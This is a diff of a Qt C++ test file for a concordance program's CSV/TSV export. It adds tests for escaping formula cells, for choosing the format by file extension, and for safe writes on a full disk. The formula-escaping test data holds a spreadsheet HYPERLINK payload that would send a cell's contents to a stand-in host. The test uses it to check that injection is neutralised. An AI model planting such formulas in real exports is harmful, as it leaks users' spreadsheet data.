@@ -3,6 +3,7 @@
 #include "concordanceorder.h"
 #include "concordancequery.h"
 #include "concordancesource.h"
+#include "scratchdisk.h"
 #include "searchrun.h"
 #include "termindexregistry.h"
 #include "varianttable.h"
@@ -68,7 +69,12 @@ private Q_SLOTS:
     void filterKeepsLinesHoldingTheTextAcrossColumns();
     void exportBytes_data();
     void exportBytes();
+    void formulaCellsAreQuoted_data();
+    void formulaCellsAreQuoted();
+    void fileNameDecidesTheFormat_data();
+    void fileNameDecidesTheFormat();
     void exportThroughATemporaryFile();
+    void exportOnAFullDiskKeepsTheOldFile();
     void readsTheSearchRecordsInResultOrder();
     void recordsComeAsTheSearchListsThem_data();
     void recordsComeAsTheSearchListsThem();
@@ -189,25 +195,89 @@ void TestConcordanceCore::filterKeepsLinesHoldingTheTextAcrossColumns()
 void TestConcordanceCore::exportBytes_data()
 {
     QTest::addColumn<int>("format");
-    QTest::addColumn<bool>("header");
+    QTest::addColumn<int>("header");
     QTest::addColumn<QByteArray>("bytes");
-    QTest::newRow("tsv with header") << int(ConcordanceFormat::Tsv) << true
+    QTest::newRow("tsv with the field names") << int(ConcordanceFormat::Tsv) << int(ConcordanceHeader::FieldNames)
         << u"title\tpage\tleft\thit\tright\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
-    QTest::newRow("csv: byte order mark, quotes, CR LF") << int(ConcordanceFormat::Csv) << false
+    QTest::newRow("tsv with the column names (no translator: as written)") << int(ConcordanceFormat::Tsv)
+        << int(ConcordanceHeader::Reader)
+        << u"Title\tPage\tBefore\tKeyword\tAfter\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
+    QTest::newRow("csv: byte order mark, quotes, CR LF") << int(ConcordanceFormat::Csv) << int(ConcordanceHeader::None)
         << (QByteArray("\xEF\xBB\xBF") + u"甲篇,books\\a.htm,服,桂枝,湯，\r\n乙篇,b.htm,以,桂枝,湯主之\r\n"_qs.toUtf8());
 }
 
 void TestConcordanceCore::exportBytes()
 {
     QFETCH(int, format);
-    QFETCH(bool, header);
+    QFETCH(int, header);
     QFETCH(QByteArray, bytes);
-    QCOMPARE(concordanceText(sample(), {3, 1}, ConcordanceFormat(format), header), bytes);
+    QCOMPARE(concordanceText(sample(), {3, 1}, ConcordanceFormat(format), ConcordanceHeader(header)), bytes);
     Concordance awkward;
     awkward.records = {{u"a,\"b\"\tc"_qs, u"p"_qs, 1}};
     awkward.lines = {{0, 0, u"x"_qs, u"y"_qs, u"z"_qs}};
-    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Csv, false), QByteArray("\xEF\xBB\xBF\"a,\"\"b\"\"\tc\",p,x,y,z\r\n"));
-    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Tsv, false), QByteArray("a,\"b\" c\tp\tx\ty\tz\n"));
+    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
+             QByteArray("\xEF\xBB\xBF\"a,\"\"b\"\"\tc\",p,x,y,z\r\n"));
+    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None),
+             QByteArray("a,\"b\" c\tp\tx\ty\tz\n"));
+}
+
+// A cell that a spreadsheet would take as a formula is given an apostrophe,
+// unless raw cells are asked for.
+void TestConcordanceCore::formulaCellsAreQuoted_data()
+{
+    QTest::addColumn<QString>("title");
+    QTest::addColumn<QByteArray>("csv");
+    QTest::addColumn<QByteArray>("tsv");
+    QTest::addColumn<QByteArray>("rawTsv");
+    const QString link = u"=HYPERLINK(\"http://x/?\"&A1,\"a\")"_qs;
+    QTest::newRow("=") << link << QByteArray("'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"a\"\")").prepend('"').append('"')
+                       << ("'" + link.toUtf8()) << link.toUtf8();
+    QTest::newRow("+") << u"+1"_qs << QByteArray("'+1") << QByteArray("'+1") << QByteArray("+1");
+    QTest::newRow("-") << u"-1+2"_qs << QByteArray("'-1+2") << QByteArray("'-1+2") << QByteArray("-1+2");
+    QTest::newRow("@") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)") << QByteArray("'@SUM(A1)") << QByteArray("@SUM(A1)");
+    QTest::newRow("tab (a blank in TSV)") << u"\t=1"_qs << QByteArray("'\t=1") << QByteArray(" =1") << QByteArray(" =1");
+    QTest::newRow("carriage return") << u"\r=1"_qs << QByteArray("\"'\r=1\"") << QByteArray(" =1") << QByteArray(" =1");
+    QTest::newRow("inside, not first: as it is") << u"a=1"_qs << QByteArray("a=1") << QByteArray("a=1") << QByteArray("a=1");
+    QTest::newRow("full-width sign: as it is") << u"＝1"_qs << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8();
+}
+
+void TestConcordanceCore::formulaCellsAreQuoted()
+{
+    QFETCH(QString, title);
+    QFETCH(QByteArray, csv);
+    QFETCH(QByteArray, tsv);
+    QFETCH(QByteArray, rawTsv);
+    Concordance c;
+    c.records = {{title, u"p"_qs, 1}};
+    c.lines = {{0, 0, u"-x"_qs, u"y"_qs, u"z"_qs}};
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
+             "\xEF\xBB\xBF" + csv + ",p,'-x,y,z\r\n");
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None), tsv + "\tp\t'-x\ty\tz\n");
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None, FormulaCells::Raw),
+             rawTsv + "\tp\t-x\ty\tz\n");
+}
+
+void TestConcordanceCore::fileNameDecidesTheFormat_data()
+{
+    QTest::addColumn<QString>("path");
+    QTest::addColumn<int>("chosen");
+    QTest::addColumn<int>("format");
+    QTest::newRow("no extension: the chosen type") << u"/d/shanghan"_qs << int(ConcordanceFormat::Csv)
+                                                   << int(ConcordanceFormat::Csv);
+    QTest::newRow("another extension: the chosen type") << u"/d/shanghan.txt"_qs << int(ConcordanceFormat::Csv)
+                                                        << int(ConcordanceFormat::Csv);
+    QTest::newRow(".CSV under the TSV type") << u"/d/a.CSV"_qs << int(ConcordanceFormat::Tsv) << int(ConcordanceFormat::Csv);
+    QTest::newRow(".tsv under the CSV type") << u"/d/a.tsv"_qs << int(ConcordanceFormat::Csv) << int(ConcordanceFormat::Tsv);
+    QTest::newRow("a folder named .csv does not count") << u"/d.csv/a"_qs << int(ConcordanceFormat::Tsv)
+                                                         << int(ConcordanceFormat::Tsv);
+}
+
+void TestConcordanceCore::fileNameDecidesTheFormat()
+{
+    QFETCH(QString, path);
+    QFETCH(int, chosen);
+    QFETCH(int, format);
+    QCOMPARE(int(formatForFileName(path, ConcordanceFormat(chosen))), format);
 }
 
 void TestConcordanceCore::exportThroughATemporaryFile()
@@ -229,6 +299,26 @@ void TestConcordanceCore::exportThroughATemporaryFile()
     QVERIFY(QDir(dir.path()).mkdir(u"taken.tsv"_qs));
     QVERIFY(!writeConcordanceFile(dir.filePath(u"taken.tsv"_qs), QByteArray("x")).ok());
     QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{u"lines.tsv"_qs});
+}
+
+// A full disk: the export fails and says why, the old file stays whole.
+void TestConcordanceCore::exportOnAFullDiskKeepsTheOldFile()
+{
+    ScratchDisk disk(16);
+    if (!disk.isValid())
+        QSKIP(qPrintable(disk.why()));
+    const QString path = disk.path() + u"/old.csv"_qs;
+    const QByteArray old = concordanceText(sample(), {0, 1, 2, 3}, ConcordanceFormat::Csv, ConcordanceHeader::FieldNames);
+    QVERIFY(writeConcordanceFile(path, old).ok());
+    QVERIFY(disk.fill());
+    const Status written = writeConcordanceFile(path, QByteArray(20000, 'x'));
+    QVERIFY(!written.ok());
+    QCOMPARE(written.failure().number, FailureNumber::PathAccess);
+    QVERIFY2(written.failure().description.contains(path), qPrintable(written.failure().description));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QCOMPARE(file.readAll(), old);
+    QCOMPARE(QDir(disk.path()).entryList(QDir::Files | QDir::Hidden), (QStringList{u"filler"_qs, u"old.csv"_qs}));
 }
 
 void TestConcordanceCore::readsTheSearchRecordsInResultOrder()
